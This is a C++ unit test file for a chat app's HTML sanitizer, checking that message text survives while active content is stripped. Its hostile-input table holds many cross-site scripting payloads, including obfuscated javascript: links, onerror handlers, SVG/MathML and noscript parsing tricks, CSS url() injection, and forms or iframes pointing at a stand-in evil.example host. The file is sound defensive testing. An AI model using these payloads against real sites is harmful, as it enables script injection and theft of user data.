/*
 * Checks what the sanitizer keeps of a message's HTML and what it drops, both in the JSON tree
 * from sanitize() and in the text from plainText(). Harmful input is judged by a structural check
 * of the tree, by text that must survive and by strings that must be gone. Allowed input is
 * compared with an exact tree put together by element() and text(). The cases share one chat and
 * one sender, from which the accepted attachment prefix is built.
 */
#include "chat/ZLMessageHTMLSanitizer.h"

#include "ZLSafeTreeCheck.h"

#include <gtest/gtest.h>
#include <string>
#include <vector>

namespace {

// These strings build on one another and are used by the case tables further down. Within one
// source file they are initialised from top to bottom, so their order must be kept.
const std::string kSender = "0123456789abcdef0123456789abcdef0123456789abcdef0123456789abcdef";
const std::string kOther = "fedcba9876543210fedcba9876543210fedcba9876543210fedcba9876543210";
const std::string kChat = "0000002a@" + kSender;
// A DNS label holds at most 63 characters and the sender's name has 64, so it is split into two
// labels of 32.
const std::string kSenderTwoLabels = kSender.substr(0, 32) + "." + kSender.substr(32);
const std::string kAttachmentPrefix = "thtp://" + kSenderTwoLabels + "/chat/" + kChat + "/attachments/";

// The chat comes first and the sender second. Both are plain strings here, so swapping them would
// still compile.
ZLMessageHTMLSanitizer sanitizer()
{
    return ZLMessageHTMLSanitizer({ kChat, kSender });
}

std::string lowered(std::string text)
{
    return ZLSafeTreeCheck::lowered(std::move(text));
}

// Rows are filled by position. An empty list skips that check, but the structural check still
// applies to the row.
struct HostileCase
{
    const char* name;
    std::string html;
    // Text the reader must still see.
    std::vector<std::string> keptText;
    // Nothing of these may be anywhere in the tree (compared lower-cased).
    std::vector<std::string> absent;
};

class HostileHTML : public testing::TestWithParam<HostileCase>
{
};

TEST_P(HostileHTML, KeepsTheTextAndNothingThatCanAct)
{
    const auto& c = GetParam();
    auto tree = sanitizer().sanitize(c.html);
    std::string why;
    // This covers the tree's form, its links against the one attachment prefix, and its depth. The
    // lists below add what is particular to a case.
    EXPECT_TRUE(ZLSafeTreeCheck::isSafeTree(tree, kAttachmentPrefix, ZLMessageHTMLSanitizer::kMaxDepth, why))
        << why << "\n"
        << tree.dump();
    auto text = ZLSafeTreeCheck::treeText(tree);
    // plainText() starts from the raw HTML and not from the finished tree, so it needs the same
    // checks again.
    auto plain = sanitizer().plainText(c.html);
    for (const auto& kept : c.keptText) {
        EXPECT_NE(text.find(kept), std::string::npos) << "tree text lost \"" << kept << "\": " << tree.dump();
        EXPECT_NE(plain.find(kept), std::string::npos) << "plain text lost \"" << kept << "\": " << plain;
    }
    // The dump holds tag names, attributes and styles as well as text, so one absent word such as
    // "form" covers them all. It also holds the keys "t", "a", "s", "c" and "text", which an
    // absent word must not be part of. JSON writes one backslash as two, which is why the CSS row
    // looks for a pair.
    auto dumped = lowered(tree.dump());
    for (const auto& bad : c.absent) {
        EXPECT_EQ(dumped.find(lowered(bad)), std::string::npos) << "\"" << bad << "\" survived: " << tree.dump();
        EXPECT_EQ(lowered(plain).find(lowered(bad)), std::string::npos) << "\"" << bad << "\" in plain text: " << plain;
    }
}

// Several rows hide a word behind an encoding that a browser undoes. "&#106;&#x61;vascript&colon;"
// reads as "javascript:", "&#x75;rl(" as "url(", and the CSS escape in "r\65 d" gives "red". The
// row with quotes and angle brackets is the reverse: its escaped script tag is text the reader
// must see, so nothing is listed as absent. The malformed row forbids only "steal()<" and
// "<script", since leftovers of broken tags may remain as harmless words.
INSTANTIATE_TEST_SUITE_P(Table, HostileHTML,
    testing::Values(
        HostileCase { "script", "hello<script>alert(1)</script> world", { "hello", " world" }, { "alert" } },
        HostileCase { "scriptInAttributeLessContext", "<p>a<script src=//evil.example/x.js></script>b</p>",
            { "a", "b" }, { "evil", "script" } },
        HostileCase { "eventHandlers",
            "<p onclick=\"steal()\" onmouseover='steal()'>click</p><b onload=steal()>bold</b>"
            "<img src=x onerror=steal()>",
            { "click", "bold" }, { "steal", "onclick", "onerror", "onload" } },
        HostileCase { "javascriptLink", "<a href=\"javascript:steal()\">link text</a>", { "link text" },
            { "javascript", "steal", "href" } },
        HostileCase { "javascriptLinkWithTabsAndCase", "<a href=\"  JaVa\tScRiPt\n:steal()\">x</a>", { "x" },
            { "steal", "href" } },
        HostileCase { "entityEncodedJavascript",
            "<a href=\"&#106;&#x61;vascript&colon;steal()\">entity</a>"
            "<a href=\"&#0000106avascript:steal()\">padded</a>",
            { "entity", "padded" }, { "steal", "href" } },
        HostileCase {
            "dataLink", "<a href=\"data:text/html;base64,PHNjcmlwdD4=\">data</a>", { "data" }, { "base64", "href" } },
        HostileCase { "vbscriptAndFileLinks", "<a href=\"vbscript:msgbox\">v</a><a href=\"file:///etc/passwd\">f</a>",
            { "v", "f" }, { "msgbox", "passwd" } },
        HostileCase { "svgWithScript",
            "before<svg><script>steal()</script><a xlink:href=\"javascript:steal()\"><text>t</text></a>"
            "<foreignObject><p onclick=steal()>fo</p></foreignObject></svg>after",
            { "before", "after" }, { "steal", "svg", "foreignobject" } },
        HostileCase { "mathmlWithScript",
            "m<math><mtext><table><mglyph><style><img src=x onerror=steal()></style></mglyph></table></mtext>"
            "<maction actiontype=statusline xlink:href=javascript:steal()>x</maction></math>n",
            { "m", "n" }, { "steal", "onerror", "math" } },
        HostileCase { "metaRefresh", "<meta http-equiv=\"refresh\" content=\"0;url=https://evil.example\">stay",
            { "stay" }, { "refresh", "evil" } },
        HostileCase { "base", "<base href=\"https://evil.example/\"><a href=\"https://ok.example/\">ok</a>", { "ok" },
            { "evil", "base" } },
        HostileCase { "forms",
            "<form action=\"https://evil.example/\" method=post><input name=q value=secret>"
            "<button formaction=javascript:steal()>send</button><textarea>draft</textarea></form>",
            { "send" }, { "evil", "steal", "form", "input", "secret" } },
        HostileCase { "iframeAndObjects",
            "<iframe src=\"https://evil.example/\" srcdoc=\"<script>steal()</script>\">inner</iframe>"
            "<object data=evil.swf>fallback</object><embed src=evil.swf>shown",
            { "shown" }, { "evil", "steal", "iframe", "object", "embed" } },
        HostileCase { "cssExpressionAndURL",
            "<span style=\"color: red; width: expression(steal()); background-color: url(https://evil.example/)\">"
            "styled</span><span style=\"background-color:&#x75;rl(https://evil.example/)\">e</span>"
            "<div style=\"font-family: x; @import 'https://evil.example/x.css'\">i</div>"
            "<p style=\"color: r\\65 d; -moz-binding: url(evil.xml#x); behavior: url(evil.htc)\">b</p>",
            { "styled", "e", "i", "b" }, { "expression", "url", "evil", "import", "binding", "behavior", "\\\\" } },
        HostileCase { "styleElement", "<style>body{background:url(https://evil.example/)}</style>plain", { "plain" },
            { "evil", "background" } },
        HostileCase { "nestedAndMalformed",
            "<p><b><i>deep</b> still</i> open<div><<script>steal()//<</script>x</div><scr<script>ipt>steal()</scr"
            "</script>ipt>",
            { "deep", "still", "open", "x" }, { "steal()<", "<script" } },
        HostileCase { "unclosedScriptAndComments",
            "<!-- <script>steal()</script> -->visible<!--[if IE]><script>steal()</script><![endif]--><script>steal(",
            { "visible" }, { "steal" } },
        // With scripting on, a browser reads the second noscript's content as
        // text ending at the first "</noscript>", so the picture would be real.
        HostileCase { "noscriptContent",
            "<noscript><img src=x onerror=steal()>hidden</noscript>after"
            "<noscript><p title=\"</noscript><img src=x onerror=steal()>\"></noscript>",
            { "after" }, { "steal", "onerror", "hidden" } },
        HostileCase { "templateContent", "<template><img src=x onerror=steal()>tpl</template>visible", { "visible" },
            { "steal", "tpl" } },
        HostileCase { "attributeTricks",
            "<a href=\"https://ok.example/\" onclick=\"steal()\" style=\"color:blue\" target=_top "
            "ping=https://evil.example/>"
            "a</a><img src=\"thtp://"
                + kSender + "/chat/" + kChat
                + "/attachments/a.png\" class=attachment "
                  "onerror=steal() srcset=\"https://evil.example/1x.png\">",
            { "a" }, { "steal", "evil", "onclick", "target", "ping", "srcset" } },
        HostileCase { "quotesAndAngleBracketsInText", "&lt;script&gt;steal()&lt;/script&gt; &amp; \"q\"",
            { "<script>steal()</script> & \"q\"" }, {} },
        HostileCase { "otherDevicesAndChats",
            "<img src=\"thtp://" + kOther + "/chat/" + kChat
                + "/attachments/a.png\" class=attachment>"
                  "<img src=\"thtp://"
                + kSender + "/chat/0000002b@" + kSender
                + "/attachments/a.png\" class=attachment>"
                  "<img src=\"thtp://"
                + kSender
                + "/profile\" class=attachment>"
                  "<a href=\"thtp://"
                + kSender + "/chat/" + kChat
                + "/attachments/..%2F..%2Fprofile\">up</a>"
                  "<img src=\"https://tracker.example/pixel.png\" class=attachment>",
            { "up" }, { kOther, "0000002b", "profile", "tracker" } },
        HostileCase { "headAndBodyAndHtml",
            "<html><head><title>t1</title><script>steal()</script></head><body onload=steal()>body text</body></html>",
            { "body text" }, { "steal", "onload", "t1" } },
        HostileCase { "deeplyNested", std::string(3000, '<') + "x", {}, {} },
        HostileCase { "deepElements",
            [] {
                // Builds 5000 open elements, div for even i and span for odd, with none of them
                // closed. The word at the bottom must survive while the tree stays within
                // kMaxDepth. The row before it, with 3000 opening brackets, expects no particular
                // text, only a tree that passes the check.
                std::string html;
                for (int i = 0; i < 5000; ++i) {
                    html += i % 2 ? "<span>" : "<div>";
                }
                return html + "bottom";
            }(),
            { "bottom" }, {} }),
    [](const auto& info) { return std::string(info.param.name); });

// The tree is the complete expected result, so anything extra that is kept fails the case as
// surely as something lost.
struct KeptCase
{
    const char* name;
    std::string html;
    nlohmann::json tree;
};

class AllowedHTML : public testing::TestWithParam<KeptCase>
{
};

// The attribute and style maps are present even when empty. A line break is therefore
// {"t":"br","a":{},"s":{},"c":[]}, and leaving out a key would break the exact comparison.
nlohmann::json element(const char* tag, nlohmann::json children, nlohmann::json attributes = nlohmann::json::object(),
    nlohmann::json style = nlohmann::json::object())
{
    // The JSON library turns a braced list into an object when each entry is a pair starting with
    // a string, as here. That is also why child lists are written with an explicit array().
    return { { "t", tag }, { "a", attributes }, { "s", style }, { "c", children } };
}

// A text node has this one key and no "t", which tells it apart from an element.
nlohmann::json text(const char* value)
{
    return { { "text", value } };
}

TEST_P(AllowedHTML, StaysAsWritten)
{
    const auto& c = GetParam();
    // Object keys compare without regard to order, so styles may be listed in any order, but
    // children must come in document order.
    EXPECT_EQ(sanitizer().sanitize(c.html), c.tree);
}

// Some values are tidied on the way. The web link loses the blanks around it, a sender written as
// one label is split into two, and "COLOR" becomes "color". In the style row "position: fixed" is
// dropped while its neighbours stay, and the table inside the font element leaves just the text
// "cell".
INSTANTIATE_TEST_SUITE_P(Table, AllowedHTML,
    testing::Values(KeptCase { "plainText", "just text", nlohmann::json::array({ text("just text") }) },
        KeptCase { "formatting", "<p><b>b</b><i>i</i><br></p>",
            nlohmann::json::array({ element("p",
                nlohmann::json::array({ element("b", nlohmann::json::array({ text("b") })),
                    element("i", nlohmann::json::array({ text("i") })), element("br", nlohmann::json::array()) })) }) },
        KeptCase { "webAndMailLinks",
            "<a href=\" https://example.com/a?b=c \">w</a><a href=\"mailto:x@example.com\">m</a>",
            nlohmann::json::array(
                { element("a", nlohmann::json::array({ text("w") }), { { "href", "https://example.com/a?b=c" } }),
                    element("a", nlohmann::json::array({ text("m") }), { { "href", "mailto:x@example.com" } }) }) },
        KeptCase { "attachmentPictureInTwoLabels",
            "<img src=\"thtp://" + kSender + "/chat/" + kChat + "/attachments/a.png\" class=\"attachment\">",
            nlohmann::json::array({ element("img", nlohmann::json::array(),
                { { "src", kAttachmentPrefix + "a.png" }, { "class", "attachment" } }) }) },
        KeptCase { "attachmentAlreadyInTwoLabels",
            "<a href=\"thtp://" + kSenderTwoLabels + "/chat/" + kChat + "/attachments/report.pdf\">r</a>",
            nlohmann::json::array({ element(
                "a", nlohmann::json::array({ text("r") }), { { "href", kAttachmentPrefix + "report.pdf" } }) }) },
        KeptCase { "richTextStyles",
            "<span style=\"font-family: 'Helvetica Neue', Arial; font-size: 12px; COLOR: rgb(1, 2, 3); "
            "margin-left: 4px; position: fixed; text-align: center\">s</span>",
            nlohmann::json::array({ element("span", nlohmann::json::array({ text("s") }), nlohmann::json::object(),
                { { "font-family", "'Helvetica Neue', Arial" }, { "font-size", "12px" }, { "color", "rgb(1, 2, 3)" },
                    { "margin-left", "4px" }, { "text-align", "center" } }) }) },
        KeptCase { "unknownElementsUnwrapped", "<font color=red><table><tr><td>cell</td></tr></table></font>",
            nlohmann::json::array({ text("cell") }) }),
    [](const auto& info) { return std::string(info.param.name); });

// Closing one block and opening the next gives a single line break, not two, and none is left at
// the end. The bold element does not break its line, and the script adds nothing.
TEST(MessagePlainText, BreaksLinesAtBlocksAndBreaks)
{
    EXPECT_EQ(sanitizer().plainText("<div>one</div><div>two<br>three</div><p><b>four</b> five</p><script>x</script>"),
        "one\ntwo\nthree\nfour five");
}

} // namespace
